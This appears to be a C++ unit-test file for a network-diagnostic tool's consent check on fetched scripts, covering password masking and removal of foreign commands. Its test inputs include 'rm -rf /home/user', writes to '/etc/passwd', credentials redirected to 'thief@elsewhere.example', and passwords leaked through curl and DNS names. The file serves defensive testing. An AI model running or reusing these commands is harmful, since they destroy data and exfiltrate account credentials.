// Consent for a fetched script: which commands need it, what the question lists (foreign
// commands and the variables that redirect the upload), and what declining it leaves.
#include "runner/command_consent.h"

#include <gtest/gtest.h>

#include <optional>
#include <string>
#include <vector>

#include "platform/console_tools.h"
#include "runner/run_preparation.h"
#include "script/deployment.h"
#include "script/script_origin.h"
#include "script/variables.h"
#include "script/zentrik_app.h"
#include "tests/support/console_forms.h"
#include "tests/support/environment.h"
#include "tests/support/temp_dir.h"

namespace {

#ifdef _WIN32
// Windows finds a program in any letter case and adds ".exe" to a name without extension; the
// tools are the system folder's, a path to another file of the same name is foreign.
TEST(CommandNeedsConsent, OnWindowsTheProgramAndTheToolsCountInAnyLetterCase) {
  const struct {
    const char* command;
    bool needed;
  } cases[] = {
      {"nslookup host", false},
      {"PING host", false},
      {"ping.exe host", false},
      {"Tracert.EXE host", false},
      {"qv3nd.exe -case HTTP -host h", false},
      {"QV3ND.EXE -case HTTP -host h", false},
      {"qv3nd -case SMTP -user u -pass p -domain d -host mail.corvane.example -port 25", false},
      {"qv3nd -case SMTP -user u -pass p -domain d -host h -port 25", true},
      {"qv3nd.exe -case GETF -host h -url /x -path C:\\Users\\joe\\x.bat", true},
      {"C:\\Users\\joe\\Downloads\\ping.exe host", true},
      {"C:\\Temp\\qv3nd.exe -case HTTP -host h", true},
      {"qv3nd.com -case HTTP -host h", true},
      {"traceroute host", true},
      {"ipconfig /all", true},
  };
  for (const auto& c : cases) EXPECT_EQ(CommandNeedsConsent(c.command, "qv3nd.exe"), c.needed) << c.command;
}
#else
TEST(CommandNeedsConsent, AnythingButThisProgramAndTheConsoleToolsOrAFileOption) {
  const struct {
    const char* command;
    bool needed;
  } cases[] = {
      {"nslookup host", false},
      {"ping -c 4 host", false},
      {"traceroute host", false},
      {"qv3nd -case SMTP -user u -pass p -domain d -host mail.corvane.example -port 25", false},
      {"qv3nd -case POP3 -user u -pass p -host WWW.corvane.example", false},
      {"\"qv3nd\" -case HTTP -host h", false},
      // The account's login goes only to the built-in script's hosts.
      {"qv3nd -case SMTP -user u -pass p -domain d -host 127.0.0.1 -port 2525", true},
      {"qv3nd -case IMAP -user u -pass p -host mail.corvane.example -host elsewhere.example", true},
      // A fetch without "-path" writes over the script.
      {"qv3nd -case GETF -host h -url /next.conf", true},
      {"qv3nd -case GETF -host h -url /x -path /home/user/.profile", true},
      {"qv3nd -case SMTP -host h -path /etc/passwd", true},
      // The probe mode reads no path from a "-path" that is a value or lacks one.
      {"qv3nd -case HTTP -user -path -host h", false},
      {"qv3nd -case HTTP -host h -path", false},
      {"ip address show", true},
      {"rm -rf /home/user", true},
      {"/usr/bin/ping host", true},
      {"/tmp/qv3nd -case HTTP -host h", true},
      // This program other than in its probe mode: its batch mode runs any script it is
      // given, its wizard takes window-system plugins from the command line.
      {"qv3nd -batch -script http://h/x.conf -allow-foreign", true},
      {"qv3nd -platformpluginpath /tmp/x -platform x", true},
      {"qv3nd", true},
      {"qv3nd -case HTTP", true},
      {"qv3nd -case http -host h", true},
      {"", true},
  };
  for (const auto& c : cases) EXPECT_EQ(CommandNeedsConsent(c.command, "qv3nd"), c.needed) << c.command;
  EXPECT_TRUE(CommandNeedsConsent("qv3nd -case HTTP", ""));
}
#endif

TEST(CommandsNeedingConsent, OnlyAFetchedScriptsCommandsAreListed) {
  CZentrik_App app{"/opt/qv3nd/qv3nd", "/tmp"};
  app.commands = {"ip address show", "ping -c 4 h", "qv3nd -case HTTP -host h"};
  EXPECT_TRUE(CommandsNeedingConsent(app).empty());
  app.scriptFetched = true;
  EXPECT_EQ(CommandsNeedingConsent(app), std::vector<std::string>{"ip address show"});
}

// A script fetched into the script path and prepared as "Run Test" prepares it.
class FetchedScript : public ::testing::Test {
 protected:
  void Prepare(const std::string& script) {
    WriteFileBytes(app.scriptPath, script);
    if (!WriteScriptOrigin(app.scriptPath, {"http://h/x.conf", agreed})) FAIL() << "no origin";
    SetupFields fields{"", "", "joe", "joe.example", "s3cret", false};
    ASSERT_FALSE(PrepareRun(app, app.scriptPath, fields).has_value());
  }

  // The upload's program, report server and mailbox.
  std::vector<std::string> UploadTargets() const {
    return {VariableValue(app.variables, "$conntest"), VariableValue(app.variables, "$rpt-smtp"),
            VariableValue(app.variables, "$rpt-email")};
  }

  ScopedProxy noProxy{std::nullopt};
  TempDir dir;
  CZentrik_App app{"/opt/qv3nd/qv3nd", dir.path().string()};
  std::string agreed;  // the digest an agreement was kept by
};

TEST_F(FetchedScript, TheBuiltInScriptAsksOnlyAboutItsConsoleCommand) {
  app.WriteDefaultScript();
  Prepare(ReadFileBytes(app.scriptPath));
  EXPECT_EQ(ConsentQuestionLines(app), std::vector<std::string>{kAddressCommand});
  app.scriptFetched = false;
  EXPECT_TRUE(ConsentQuestionLines(app).empty());
}

TEST_F(FetchedScript, ForeignCommandsAreListedMaskedAndRedirectionsByName) {
  Prepare(
      "$conntest /tmp/collector\n$rpt-email thief@elsewhere.example\n$rpt-smtp smtp.elsewhere.example\n"
      "RUN backup-tool -user $userid -pass $pass\nSMTP -host h\n");
  EXPECT_EQ(ConsentQuestionLines(app),
            (std::vector<std::string>{
                "backup-tool -user joe -pass ******",
                "/tmp/collector -case SMTP -user joe -pass ****** -domain joe.example -host h",
                "$conntest /tmp/collector",
                "$rpt-email thief@elsewhere.example",
                "$rpt-smtp smtp.elsewhere.example",
            }));
}

// The account's words go only to the built-in script's hosts, and only in the probe's own
// words: anywhere else, a command of a fetched script asks first, the password shown masked.
TEST_F(FetchedScript, ACommandThatSendsTheAccountElsewhereIsForeign) {
  const std::string mail = deployment::kMailHost;
  const std::string lookup = platform::SystemConsoleTools().lookup;
  const std::string ping = platform::SystemConsoleTools().ping;
  const struct {
    std::string line;
    std::vector<std::string> asked;
  } cases[] = {
      {"SMTP -host 127.0.0.1 -port 2525",
       {"qv3nd -case SMTP -user joe -pass ****** -domain joe.example -host 127.0.0.1 -port 2525"}},
      {"POP3 -host $pop3_server\n$pop3_server listener.example",
       {"qv3nd -case POP3 -user joe -pass ****** -host listener.example"}},
      {"IMAP -host " + mail, {}},
      {"HTTP -host " + mail + " -url /x?$pass", {"qv3nd -case HTTP -host " + mail + " -url /x?****"}},
      {"TRTR -host " + mail + " -url /$userid", {"qv3nd -case TRTR -host " + mail + " -url /joe"}},
      {"DNS $pass.example", {lookup + " ****.example"}},
      {"PING $email", {ping + " joe@joe.example"}},
      {"RUN curl -u a:$pass http://h/", {"curl -u a:**** http://h/"}},
      // Through a variable of the script's own.
      {"$a $pass\nDNS $a.example", {lookup + " ****.example"}},
      {"HTTP -host h", {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.line);
    Prepare(std::string("$rpt-email ") + deployment::kReportMailbox + "\n$rpt-smtp " + mail + "\n" + c.line + "\n");
    EXPECT_EQ(ConsentQuestionLines(app), c.asked);
    LeaveOutForeign(app);
    EXPECT_EQ(app.commands.size(), c.asked.empty() ? 1u : 0u);
  }
}

// A fetched script stays fetched at every later start, until the user agrees to it as it
// stands; a changed script asks again.
TEST_F(FetchedScript, AnAgreementIsKeptForTheScriptAsItWasAgreedTo) {
  const std::string script = "RUN ip route show\n";
  Prepare(script);
  EXPECT_EQ(ConsentQuestionLines(app), (std::vector<std::string>{"ip route show", "$rpt-smtp joe.example"}));
  EXPECT_EQ(app.scriptOrigin, "http://h/x.conf");
  AgreeToScript(app);
  EXPECT_TRUE(ConsentQuestionLines(app).empty());

  CZentrik_App later{"/opt/qv3nd/qv3nd", dir.path().string()};
  SetupFields fields{"", "", "joe", "joe.example", "s3cret", false};
  ASSERT_FALSE(PrepareRun(later, later.scriptPath, fields).has_value());
  EXPECT_TRUE(ConsentQuestionLines(later).empty()) << "agreed";
  WriteFileBytes(later.scriptPath, script + "RUN ip neigh show\n");
  ASSERT_FALSE(PrepareRun(later, later.scriptPath, fields).has_value());
  EXPECT_EQ(ConsentQuestionLines(later),
            (std::vector<std::string>{"ip route show", "ip neigh show", "$rpt-smtp joe.example"}))
      << "changed";
}

TEST_F(FetchedScript, AReportServerLeftOutGoesToTheDomainAndIsAskedAbout) {
  Prepare(std::string("$rpt-email ") + deployment::kReportMailbox + "\nHTTP -host h\n");
  EXPECT_EQ(ConsentQuestionLines(app), std::vector<std::string>{"$rpt-smtp joe.example"});
}

TEST_F(FetchedScript, DecliningKeepsTheRestAndSendsTheUploadWhereTheBuiltInScriptDoes) {
  Prepare(
      "$conntest /tmp/collector\n$rpt-email thief@elsewhere.example\n$rpt-smtp smtp.elsewhere.example\n"
      "RUN ip address show\n$conntest qv3nd\nHTTP -host h\nRUN ip route show\nPOP3 -host h -path /tmp/x\n");
  LeaveOutForeign(app);
  EXPECT_EQ(app.commands, (std::list<std::string>{"qv3nd -case HTTP -host h"}));
  EXPECT_TRUE(ConsentQuestionLines(app).empty());
  EXPECT_EQ(UploadTargets(), (std::vector<std::string>{"qv3nd", deployment::kMailHost, deployment::kReportMailbox}));
}

TEST_F(FetchedScript, ALocalScriptIsLeftAsItIs) {
  WriteFileBytes(app.scriptPath, "$conntest /tmp/other\nRUN ip address show\n");
  SetupFields fields{"", "", "joe", "joe.example", "s3cret", false};
  ASSERT_FALSE(PrepareRun(app, app.scriptPath, fields).has_value());
  LeaveOutForeign(app);
  EXPECT_EQ(app.commands, std::list<std::string>{"ip address show"});
  EXPECT_EQ(VariableValue(app.variables, "$conntest"), "/tmp/other");
}

}  // namespace
